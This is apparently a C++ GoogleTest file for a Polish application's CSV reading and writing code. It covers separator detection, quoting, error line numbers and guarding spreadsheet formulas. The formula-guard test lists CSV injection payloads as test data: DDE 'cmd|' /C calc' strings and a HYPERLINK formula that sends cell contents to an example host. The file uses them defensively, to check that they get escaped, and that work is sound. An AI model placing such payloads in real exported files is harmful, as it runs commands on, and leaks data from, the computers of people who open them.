// SPDX-FileCopyrightText: 2026 Zespół Kwitomat <kontakt@kwitomat.pl>
// SPDX-License-Identifier: GPL-3.0-or-later

#include "core/utils/csv.h"
#include "core/utils/error.h"
#include "support/qt_printers.h"

#include <gtest/gtest.h>

using namespace Qt::Literals::StringLiterals;
namespace csv = kwitomat::csv;

namespace {

// Checks reading and writing of CSV: how bytes split into records and fields, how the separator is
// detected, which line an error names, and how cells are quoted and guarded against being run as
// formulas. Reading is compared as plain lists of fields and of starting lines, which two helpers
// take out of the table. The writing tests compare exact bytes or cell texts and then turn them
// back, since what is written has to return unchanged.
struct ReadCase {
    const char* name;
    QByteArray bytes;
    QChar separator;
    QList<QStringList> fields;
    QList<int> lines; // the line each record starts on
};

QList<QStringList> fieldsOf(const csv::Table& table) {
    QList<QStringList> out;
    for (const csv::Record& r : table.records) {
        out.append(r.fields);
    }
    return out;
}

// Kept apart from the fields because a record's position in the list does not give its line: blank
// lines and line breaks inside quotes shift it.
QList<int> linesOf(const csv::Table& table) {
    QList<int> out;
    for (const csv::Record& r : table.records) {
        out.append(r.line);
    }
    return out;
}

TEST(CsvRead, FieldsRecordsAndLinesFollowTheQuotingRules) {
    const ReadCase cases[] = {
        {"plain, LF", "a;b\nc;d\n", u';', {{"a", "b"}, {"c", "d"}}, {1, 2}},
        {"CRLF and no final line break", "a;b\r\nc;d", u';', {{"a", "b"}, {"c", "d"}}, {1, 2}},
        {"lone CR ends a record", "a;b\rc;d\r", u';', {{"a", "b"}, {"c", "d"}}, {1, 2}},
        {"commas win when the header has more of them",
         "a,b,c;d\n1,2,3;4\n",
         u',',
         {{"a", "b", "c;d"}, {"1", "2", "3;4"}},
         {1, 2}},
        {"separators inside quotes do not count",
         "\"a,b,c\";d\nx;y\n",
         u';',
         {{"a,b,c", "d"}, {"x", "y"}},
         {1, 2}},
        {"a tie is a semicolon", "a\nb\n", u';', {{"a"}, {"b"}}, {1, 2}},
        {"quoted separator, doubled quote, empty quoted field",
         "\"Kowalski; Jan\";\"powiedział \"\"tak\"\"\";\"\"\n",
         u';',
         {{"Kowalski; Jan", "powiedział \"tak\"", ""}},
         {1}},
        {"line breaks inside a field move the next record's line",
         "\"a\r\nb\nc\";x\ny;z\n",
         u';',
         {{"a\nb\nc", "x"}, {"y", "z"}},
         {1, 4}},
        {"byte-order mark is skipped",
         "\xEF\xBB\xBF"
         "alias;konto\r\nA;1\r\n",
         u';',
         {{"alias", "konto"}, {"A", "1"}},
         {1, 2}},
        {"empty lines are skipped but counted",
         "a;b\n\n\r\nc;d\n\n",
         u';',
         {{"a", "b"}, {"c", "d"}},
         {1, 4}},
        {"empty fields, a trailing separator", ";;\na;\n", u';', {{"", "", ""}, {"a", ""}}, {1, 2}},
        {"a quote inside an unquoted field is kept",
         "5\" dysk;b\n",
         u';',
         {{"5\" dysk", "b"}},
         {1}},
        {"Polish letters", "zażółć;gęślą\n", u';', {{"zażółć", "gęślą"}}, {1}},
        {"the separator comes from the header after blank lines",
         "\n\r\n\nodbiorca,konto,kwota;x\n1,2,3\n",
         u',',
         {{"odbiorca", "konto", "kwota;x"}, {"1", "2", "3"}},
         {4, 5}},
        {"a blank spreadsheet row before the header says nothing",
         ";;;;\na,b\n",
         u',',
         {{";;;;"}, {"a", "b"}},
         {1, 2}},
        {"nothing at all", "", u';', {}, {}},
    };
    for (const ReadCase& c : cases) {
        SCOPED_TRACE(c.name);
        const csv::Table table = csv::read(c.bytes);
        EXPECT_EQ(table.separator, c.separator);
        EXPECT_EQ(fieldsOf(table), c.fields);
        EXPECT_EQ(linesOf(table), c.lines);
    }
}

TEST(CsvRead, ADamagedFileNamesTheLine) {
    const std::pair<QByteArray, QString> cases[] = {
        {"a;b\nc;\"never\nclosed;x\n", u"wiersz 2:"_s},
        {"a;b\n\"x\"y;z\n", u"wiersz 2:"_s},
        {"a;b\n\"line\nbreak\" tail;z\n", u"wiersz 3:"_s},
    };
    for (const auto& [bytes, expected] : cases) {
        SCOPED_TRACE(bytes.toStdString());
        try {
            csv::read(bytes);
            // Reached only when read() did not throw; it records a failure and lets the remaining
            // cases run.
            ADD_FAILURE() << "read a damaged file";
        } catch (const kwitomat::Error& e) {
            EXPECT_TRUE(e.text().contains(expected)) << e.text().toStdString();
        }
    }
}

// Cells a spreadsheet would run are written with a leading apostrophe and read back as they
// were; a negative amount stays a number.
TEST(CsvWrite, FormulaCellsAreGuardedOnDiskAndComeBackUnchanged) {
    // A cell is guarded when it starts with =, +, @, a tab or a carriage return, or with a minus
    // that does not begin a plain number: "-7" is left alone, "-" and "-2+3+cmd..." are not. An
    // apostrophe already standing before a formula gets a second one, because reading takes one
    // away; "'apostrof" is no formula, so it is neither guarded nor stripped.
    const std::pair<QString, QString> cases[] = {
        {u"=HYPERLINK(\"http://x.example/?\"&A1,\"Kliknij\")"_s,
         u"'=HYPERLINK(\"http://x.example/?\"&A1,\"Kliknij\")"_s},
        {u"+1+cmd|' /C calc'!A0"_s, u"'+1+cmd|' /C calc'!A0"_s},
        {u"-2+3+cmd|' /C calc'!A0"_s, u"'-2+3+cmd|' /C calc'!A0"_s},
        {u"@SUM(1+1)*cmd|' /C calc'!A0"_s, u"'@SUM(1+1)*cmd|' /C calc'!A0"_s},
        {u"\t=1+1"_s, u"'\t=1+1"_s},
        {u"\r=1+1"_s, u"'\r=1+1"_s},
        {u"'=1+1"_s, u"''=1+1"_s}, // an apostrophe typed by the user survives the round trip
        {u"-12,50"_s, u"-12,50"_s},
        {u"-7"_s, u"-7"_s},
        {u"-"_s, u"'-"_s},
        {u"Czynsz = 850 zł"_s, u"Czynsz = 850 zł"_s},
        {u"'apostrof"_s, u"'apostrof"_s},
        {u""_s, u""_s},
    };
    for (const auto& [cell, guarded] : cases) {
        SCOPED_TRACE(cell.toStdString());
        EXPECT_EQ(csv::guardFormula(cell), guarded);
        EXPECT_EQ(csv::unguardFormula(guarded), cell);
    }
    // Through the file: the guard is what a spreadsheet reads.
    const QByteArray bytes = csv::write({{u"=1+1"_s, u"-5"_s, u"@x"_s}}, u';', false);
    EXPECT_EQ(bytes, "'=1+1;-5;'@x\r\n");
}

TEST(CsvWrite, QuotesOnlyWhatNeedsItAndReadsBackTheSame) {
    const QList<QStringList> rows = {
        {u"alias"_s, u"tytul"_s},
        {u"plain"_s, u"a;b"_s},
        {u"say \"hi\""_s, u"two\nlines"_s},
        {u""_s, u"zażółć, gęślą"_s},
    };
    const QByteArray bytes = csv::write(rows, u';', true);
    // The byte-order mark is a literal of its own because a hex escape takes every hex digit after
    // it, and the "a" of "alias" would be read as part of \xBF. Records end in CRLF, while the
    // line break inside a cell stays the LF it was. The comma in the last row needs no quotes, as
    // it is not the separator.
    EXPECT_EQ(bytes, "\xEF\xBB\xBF"
                     "alias;tytul\r\n"
                     "plain;\"a;b\"\r\n"
                     "\"say \"\"hi\"\"\";\"two\nlines\"\r\n"
                     ";zażółć, gęślą\r\n");
    const csv::Table back = csv::read(bytes);
    EXPECT_EQ(back.separator, u';');
    // Equality here also shows that the byte-order mark did not stick to the first cell, "alias".
    EXPECT_EQ(fieldsOf(back), rows);

    // With a comma as separator the comma is what needs quotes.
    EXPECT_EQ(csv::write({{u"a,b"_s, u"c;d"_s}}, u',', false), "\"a,b\",c;d\r\n");
}

} // namespace
